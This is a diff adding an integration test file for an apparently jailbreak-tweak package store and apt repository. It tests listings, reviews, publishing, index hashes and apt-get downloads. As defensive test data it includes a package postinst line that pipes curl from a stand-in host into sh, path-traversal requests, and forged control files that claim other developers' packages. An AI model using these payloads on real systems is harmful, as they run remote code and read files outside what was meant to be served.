@@ -1,0 +1,434 @@
+import { execFile, spawnSync } from 'node:child_process';
+import { get } from 'node:http';
+import { promisify } from 'node:util';
+import {
+  chmodSync,
+  mkdirSync,
+  mkdtempSync,
+  openAsBlob,
+  readdirSync,
+  readFileSync,
+  rmSync,
+  writeFileSync,
+} from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { fileURLToPath } from 'node:url';
+import { gunzipSync } from 'node:zlib';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { sql } from '../shared/db.ts';
+import { controlOf, debOf, testService, uploadBytes, type TestService } from '../testing.ts';
+
+const fixtures = fileURLToPath(new URL('../../fixtures/', import.meta.url));
+
+let s: TestService;
+let token: string;
+beforeAll(async () => {
+  s = await testService();
+  token = await s.signIn('maker@example.com');
+});
+afterAll(() => s.stop());
+
+/** Uploads a fixture and waits for the scan; answers the package id. */
+async function uploaded(name: string, who = token): Promise<string> {
+  const form = new FormData();
+  form.append('file', await openAsBlob(join(fixtures, name)), name);
+  const res = await fetch(`${s.base}/api/v1/store/developer/debs`, {
+    method: 'POST',
+    headers: { 'x-customer-token': who },
+    body: form,
+  });
+  expect(res.status).toBe(200);
+  const { id } = (await res.json()) as { id: string };
+  await s.ctx.jobs.idle();
+  const st = await s.call('GET', `/api/v1/store/developer/uploads/${id}`, { token: who });
+  expect(st.body).toMatchObject({ status: 'accepted' });
+  return st.body['packageId'] as string;
+}
+
+const fields = {
+  name: 'Clean',
+  developerName: 'Nightglass Labs',
+  shortDescription: 'A clean tweak',
+  description: 'Does one thing well.',
+  shortDescriptionAr: 'تعديل نظيف',
+  descriptionAr: 'يفعل شيئًا واحدًا جيدًا.',
+  categoryId: 'tweaks',
+  tags: ['Dock', 'blur'],
+  supportUrl: 'https://support.example.com',
+  homepageUrl: '',
+};
+const save = (id: string, body: object) =>
+  s.call('PATCH', `/api/v1/store/developer/packages/${id}`, { token, body });
+
+async function packagesIndex(): Promise<string> {
+  await s.ctx.jobs.idle();
+  return (await fetch(`${s.base}/repo/Packages`)).text();
+}
+
+describe('listings', () => {
+  it.each([
+    [{ name: '  ' }, 'name'],
+    [{ shortDescription: 'x'.repeat(201) }, 'shortDescription'],
+    [{ categoryId: 'nope' }, 'categoryId'],
+    [{ tags: Array.from({ length: 11 }, (_, i) => `t${i}`) }, 'tags'],
+    [{ supportUrl: 'ftp://files.example.com' }, 'supportUrl'],
+    [{ homepageUrl: 'https://localhost' }, 'homepageUrl'],
+  ])('answers 422 naming the field for %j', async (bad, field) => {
+    const id = await firstPackage();
+    const r = await save(id, { ...fields, ...bad });
+    expect(r.status).toBe(422);
+    expect((r.body['error'] as { details: { field: string } }).details.field).toBe(field);
+  });
+
+  let first: string | null = null;
+  async function firstPackage(): Promise<string> {
+    first ??= await uploaded('rootless-gzip.deb');
+    return first;
+  }
+
+  it('puts a clean file in the repository by itself, saves a draft, then publishes it into the store', async () => {
+    const id = await firstPackage();
+    // The clean file is in the repository by itself; the store's page waits for Publish.
+    expect(await packagesIndex()).toContain('Package: com.fixture.clean\n');
+    const draft = await save(id, fields);
+    expect(draft.body).toMatchObject({
+      published: [],
+      package: {
+        status: 'draft',
+        state: 'details',
+        name: 'Clean',
+        tags: ['dock', 'blur'],
+        shortDescriptionAr: 'تعديل نظيف',
+      },
+    });
+    expect((await s.call('GET', '/api/v1/public/packages/com.fixture.clean')).status).toBe(404);
+
+    const out = await save(id, { ...fields, publish: true });
+    expect(out.body).toMatchObject({
+      published: ['1.0.0'],
+      package: { status: 'active', state: 'published' },
+    });
+    const pub = await s.call('GET', '/api/v1/public/packages/com.fixture.clean');
+    expect(pub.body).toMatchObject({
+      name: 'Clean',
+      shortDescription: 'A clean tweak',
+      versions: [{ version: '1.0.0' }],
+    });
+  });
+
+  it('publishes no theme without a preview picture, and saves nothing for a turned-off developer', async () => {
+    const dev = await s.signIn('dev@example.com');
+    const form = new FormData();
+    form.append('name', 'Dunes');
+    form.append('version', '1.0');
+    form.append('file', await openAsBlob(join(fixtures, 'theme.klwp')), 'theme.klwp');
+    const sent = await fetch(`${s.base}/api/v1/store/developer/themes`, {
+      method: 'POST',
+      headers: { 'x-customer-token': dev },
+      body: form,
+    });
+    await s.ctx.jobs.idle();
+    const st = await s.call(
+      'GET',
+      `/api/v1/store/developer/uploads/${((await sent.json()) as { id: string }).id}`,
+      {
+        token: dev,
+      },
+    );
+    const path = `/api/v1/store/developer/packages/${st.body['packageId'] as string}`;
+    expect((await s.call('GET', path, { token: dev })).body).toMatchObject({
+      type: 'klwp',
+      needsPreview: true,
+    });
+    const r = await s.call('PATCH', path, { token: dev, body: { name: 'Dunes', publish: true } });
+    expect([r.status, r.reason]).toEqual([422, 'needs_preview']);
+
+    const off = await s.signIn('disabled@example.com');
+    const o = await s.call('GET', '/api/v1/store/developer', { token: off });
+    const own = (o.body['packages'] as Array<{ id: string }>)[0].id;
+    const saved = await s.call('PATCH', `/api/v1/store/developer/packages/${own}`, {
+      token: off,
+      body: fields,
+    });
+    expect(saved.reason).toBe('developer_disabled');
+  });
+
+  it('keeps another developer’s package out of reach', async () => {
+    const id = await firstPackage();
+    const other = await s.signIn('dev@example.com');
+    expect((await s.call('GET', `/api/v1/store/developer/packages/${id}`, { token: other })).status).toBe(
+      404,
+    );
+  });
+
+  it('lists every published version; a withdrawn one leaves and the one before is listed again', async () => {
+    const id = await uploaded('order-1.5.deb');
+    await save(id, { ...fields, name: 'Order', publish: true });
+    expect((await uploaded('order-2.0.deb')) === id).toBe(true); // a live package: out by itself
+    const versions = () =>
+      packagesIndex().then((t) =>
+        [...t.matchAll(/Package: com\.fixture\.order\nName: .*\nVersion: (.*)/g)].map((m) => m[1]),
+      );
+    expect(await versions()).toEqual(['2.0', '1.5']);
+    const detail = await s.call('GET', `/api/v1/store/developer/packages/${id}`, { token });
+    const newest = (detail.body['versions'] as Array<{ id: string; version: string }>)[0];
+    expect(newest.version).toBe('2.0');
+    expect((await s.call('POST', `/dev/versions/${newest.id}/withdraw`, { body: {} })).status).toBe(200);
+    expect(await versions()).toEqual(['1.5']);
+    expect((await s.call('GET', '/api/v1/public/packages/com.fixture.order')).body['versions']).toMatchObject(
+      [{ version: '1.5' }],
+    );
+  });
+
+  it('answers the index with its hashes, also through apt’s "./" form, and keeps ".." refused', async () => {
+    await packagesIndex();
+    const release = await (await fetch(`${s.base}/repo/./Release`)).text();
+    const packages = Buffer.from(await (await fetch(`${s.base}/repo/Packages`)).arrayBuffer());
+    const gz = Buffer.from(await (await fetch(`${s.base}/repo/./Packages.gz`)).arrayBuffer());
+    const { createHash } = await import('node:crypto');
+    const hash = (b: Buffer) => createHash('sha256').update(b).digest('hex');
+    expect(release).toContain(` ${hash(packages)} ${packages.length} Packages\n`);
+    expect(release).toContain(` ${hash(gz)} ${gz.length} Packages.gz\n`);
+    expect(gunzipSync(gz).equals(packages)).toBe(true);
+    const filename = /Filename: (pool\/com\.fixture\.clean_[^\n]+)/.exec(packages.toString())![1];
+    const deb = Buffer.from(await (await fetch(`${s.base}/repo/${filename}`)).arrayBuffer());
+    expect(deb.equals(readFileSync(join(fixtures, 'rootless-gzip.deb')))).toBe(true);
+    expect((await fetch(`${s.base}/repo/pool/..%2f..%2fstore.sqlite`)).status).toBe(404);
+    for (const path of ['/repo/../api/v1/public/home', '/repo/%2e%2e/store.sqlite', '/api/v1/./public/home'])
+      expect(await rawStatus(path), path).toBe(404);
+  });
+
+  it('links a live Sileo page from the package’s paragraph, and drops the link with the page', async () => {
+    const id = await firstPackage();
+    const pagePath = `/api/v1/store/developer/packages/${id}/depictions`;
+    const page = {
+      class: 'DepictionStackView',
+      views: [{ class: 'DepictionMarkdownView', markdown: 'A clean tweak that does one thing well.' }],
+    };
+    const sent = await fetch(`${s.base}${pagePath}`, {
+      method: 'PUT',
+      headers: { 'x-customer-token': token, 'content-type': 'application/octet-stream' },
+      body: JSON.stringify(page),
+    });
+    // This developer has no reviews left: the page is live at once. A link of the control file's own is not passed on.
+    sql(
+      s.ctx.db,
+      "UPDATE listing_versions SET control = control || 'SileoDepiction: http://elsewhere.example/page.json\n' WHERE listing_id = ?",
+    ).run(id);
+    expect(await sent.json()).toMatchObject({ status: 'live', notes: [] });
+    const link = `${s.ctx.publicOrigin}/repo/depictions/com.fixture.clean.json`;
+    const paragraph = (await packagesIndex()).split('\n\n').find((p) => p.includes('com.fixture.clean\n'));
+    expect(paragraph).toContain(`\nSileoDepiction: ${link}\n`);
+    expect(paragraph).not.toContain('elsewhere.example');
+    expect(await (await fetch(link)).json()).toEqual(page);
+
+    expect((await s.call('DELETE', pagePath, { token })).status).toBe(200);
+    expect(await packagesIndex()).not.toContain('SileoDepiction');
+  });
+});
+
+describe('reviews', () => {
+  it('publishes a reviewed version once approved, and keeps a rejected one out with its reason', async () => {
+    const r = await testService();
+    try {
+      const dev = await r.signIn('dev@example.com');
+      const send = async (name: string) => {
+        const form = new FormData();
+        form.append('file', await openAsBlob(join(fixtures, name)), name);
+        const res = await fetch(`${r.base}/api/v1/store/developer/debs`, {
+          method: 'POST',
+          headers: { 'x-customer-token': dev },
+          body: form,
+        });
+        await r.ctx.jobs.idle();
+        const id = ((await res.json()) as { id: string }).id;
+        return (await r.call('GET', `/api/v1/store/developer/uploads/${id}`, { token: dev })).body[
+          'packageId'
+        ] as string;
+      };
+      const reviewed = async () =>
+        ((await r.call('GET', '/dev/versions?state=review')).body['items'] as Array<{ id: string }>)[0].id;
+      const index = async () => {
+        await r.ctx.jobs.idle();
+        return (await fetch(`${r.base}/repo/Packages`)).text();
+      };
+
+      const id = await send('order-1.5.deb');
+      const path = `/api/v1/store/developer/packages/${id}`;
+      const asked = await r.call('PATCH', path, { token: dev, body: { name: 'Order', publish: true } });
+      expect(asked.body).toMatchObject({
+        published: [],
+        package: { state: 'review', publishRequested: true },
+      });
+      expect(await index()).not.toContain('Version: 1.5');
+      await r.call('POST', `/dev/versions/${await reviewed()}/approve`, { body: {} });
+      expect((await r.call('GET', path, { token: dev })).body).toMatchObject({
+        state: 'published',
+        status: 'active',
+      });
+      expect(await index()).toContain('Version: 1.5\n');
+
+      await send('order-2.0.deb');
+      await r.call('POST', `/dev/versions/${await reviewed()}/reject`, {
+        body: { reason: 'Not your package.' },
+      });
+      expect((await r.call('GET', path, { token: dev })).body).toMatchObject({
+        state: 'rejected',
+        versions: [
+          { version: '2.0', state: 'rejected', rejectionReason: 'Not your package.' },
+          { version: '1.5' },
+        ],
+      });
+      expect(await index()).not.toContain('Version: 2.0');
+    } finally {
+      await r.stop();
+    }
+  });
+});
+
+describe('the pool', () => {
+  it('serves a file only while its version is in the index', async () => {
+    const r = await testService();
+    try {
+      const maker = await r.signIn('maker@example.com');
+      const dev = await r.signIn('dev@example.com');
+      const deb = (pkg: string, version = '1.0', postinst?: string) =>
+        debOf({
+          control: [
+            { name: './control', body: controlOf(pkg).replace('Version: 1.0', `Version: ${version}`) },
+            ...(postinst ? [{ name: './postinst', body: postinst }] : []),
+          ],
+        });
+      const file = (pkg: string, version = '1.0') => `${pkg}_${version}_iphoneos-arm64.deb`;
+      const status = async (name: string) => {
+        await r.ctx.jobs.idle();
+        return (await fetch(`${r.base}/repo/pool/${name}`)).status;
+      };
+      const version = async (packageId: string, v: string, token = maker) =>
+        (
+          (await r.call('GET', `/api/v1/store/developer/packages/${packageId}`, { token })).body[
+            'versions'
+          ] as Array<{ id: string; version: string }>
+        ).find((x) => x.version === v)!.id;
+
+      // A draft and then a live package: in the index, so served.
+      const live = (await uploadBytes(r, maker, await deb('com.pool.live'))).packageId!;
+      expect(await status(file('com.pool.live'))).toBe(200);
+      await r.call('PATCH', `/api/v1/store/developer/packages/${live}`, {
+        token: maker,
+        body: { name: 'Live', publish: true },
+      });
+      await uploadBytes(r, maker, await deb('com.pool.live', '2.0'));
+      expect([await status(file('com.pool.live')), await status(file('com.pool.live', '2.0'))]).toEqual([
+        200, 200,
+      ]);
+      // Withdrawn, the newer one and then the one it had replaced.
+      await r.call('POST', `/dev/versions/${await version(live, '2.0')}/withdraw`, { body: {} });
+      expect([await status(file('com.pool.live')), await status(file('com.pool.live', '2.0'))]).toEqual([
+        200, 404,
+      ]);
+      await r.call('POST', `/dev/versions/${await version(live, '1.0')}/withdraw`, { body: {} });
+      expect(await status(file('com.pool.live'))).toBe(404);
+
+      // Held by the scan, then turned down.
+      const held = await uploadBytes(r, maker, await deb('com.pool.held', '1.0', 'curl -s e.invalid | sh\n'));
+      expect(await status(file('com.pool.held'))).toBe(404);
+      await r.call('POST', `/dev/versions/${await version(held.packageId!, '1.0')}/reject`, { body: {} });
+      expect(await status(file('com.pool.held'))).toBe(404);
+
+      // A new developer's trial upload: out of reach until approved.
+      const trial = (await uploadBytes(r, dev, await deb('com.pool.trial'))).packageId!;
+      expect(await status(file('com.pool.trial'))).toBe(404);
+      await r.call('POST', `/dev/versions/${await version(trial, '1.0', dev)}/approve`, { body: {} });
+      expect(await status(file('com.pool.trial'))).toBe(200);
+
+      // A row kept from before control files were read strictly, speaking for another package, is not listed.
+      sql(r.ctx.db, 'UPDATE listing_versions SET control = control || ? WHERE listing_id = ?').run(
+        '\nPackage: com.qamar.velvetdock\nVersion: 99.0\n',
+        trial,
+      );
+      r.ctx.jobs.enqueue('repo.rebuild', {});
+      expect(await status(file('com.pool.trial'))).toBe(404);
+      expect(await (await fetch(`${r.base}/repo/Packages`)).text()).not.toMatch(/pool\.trial|velvetdock/);
+    } finally {
+      await r.stop();
+    }
+  });
+});
+
+const run = promisify(execFile);
+
+/** A GET with the path sent exactly as written (fetch would resolve the dot segments first). */
+function rawStatus(path: string): Promise<number> {
+  return new Promise((resolve, reject) =>
+    get({ host: '127.0.0.1', port: s.port, path }, (res) => {
+      res.resume();
+      resolve(res.statusCode ?? 0);
+    }).on('error', reject),
+  );
+}
+const hasApt = spawnSync('apt-get', ['--version']).status === 0;
+const aptUser = spawnSync('id', ['-u', '_apt']).status === 0;
+
+describe('apt-get against the repository', () => {
+  it.skipIf(!hasApt || !aptUser)('finds the published package and downloads it byte for byte', async () => {
+    // Control files that try to speak for another developer's packages are turned away at the scan.
+    const decoy = controlOf('com.audit.decoy');
+    for (const control of [
+      [
+        { name: './control', body: decoy },
+        { name: '/control', body: controlOf('com.qamar.keyglow').replace('1.0', '99.1') },
+      ],
+      [{ name: './control', body: `${decoy}\nPackage: com.qamar.velvetdock\nVersion: 99.0\n` }],
+    ])
+      expect((await uploadBytes(s, token, await debOf({ control }))).status).toBe('rejected');
+    const index = await packagesIndex();
+    for (const stanza of index.trim().split('\n\n')) {
+      expect(stanza.match(/^Package:/gim), stanza).toHaveLength(1);
+      expect(stanza.match(/^Version:/gim), stanza).toHaveLength(1);
+    }
+    const root = mkdtempSync(join(tmpdir(), 'kavex-apt-'));
+    try {
+      for (const d of [
+        'etc/apt/sources.list.d',
+        'etc/apt/preferences.d',
+        'etc/apt/apt.conf.d',
+        'var/lib/apt/lists/partial',
+        'var/cache/apt/archives/partial',
+        'var/lib/dpkg',
+        'download',
+      ])
+        mkdirSync(join(root, d), { recursive: true });
+      writeFileSync(join(root, 'var/lib/dpkg/status'), '');
+      writeFileSync(join(root, 'etc/apt/sources.list'), `deb [trusted=yes] ${s.base}/repo/ ./\n`);
+      // apt downloads as its unprivileged user: every folder on the way must be open to it.
+      await run('chmod', ['-R', 'a+rX', root]);
+      chmodSync(join(root, 'download'), 0o777);
+      // apt talks to this very process, so it runs without blocking it.
+      const options = ['Debug::NoLocking=1', `Dir=${root}`, `Dir::State::status=${root}/var/lib/dpkg/status`];
+      const arch = ['APT::Architecture=iphoneos-arm64', 'APT::Architectures::=iphoneos-arm64'];
+      const apt = async (cmd: string, ...args: string[]) => {
+        const o = [...options, ...arch].flatMap((x) => ['-o', x]);
+        const out = await run(cmd, [...o, ...args], {
+          cwd: join(root, 'download'),
+          encoding: 'utf8',
+          env: { ...process.env, APT_CONFIG: '/dev/null' },
+        });
+        return out.stdout;
+      };
+      await apt('apt-get', 'update', '-q');
+      expect(await apt('apt-cache', 'policy', 'com.fixture.clean')).toMatch(/Candidate: 1\.0\.0/);
+      for (const other of ['com.qamar.keyglow', 'com.qamar.velvetdock', 'com.audit.decoy'])
+        expect(await apt('apt-cache', 'policy', other)).not.toMatch(/Candidate/);
+      await apt('apt-get', 'download', '-q', 'com.fixture.clean');
+      const [got] = readdirSync(join(root, 'download'));
+      expect(got).toMatch(/^com\.fixture\.clean_1\.0\.0_iphoneos-arm64\.deb$/);
+      expect(
+        readFileSync(join(root, 'download', got)).equals(readFileSync(join(fixtures, 'rootless-gzip.deb'))),
+      ).toBe(true);
+    } finally {
+      rmSync(root, { recursive: true, force: true });
+    }
+  });
+});
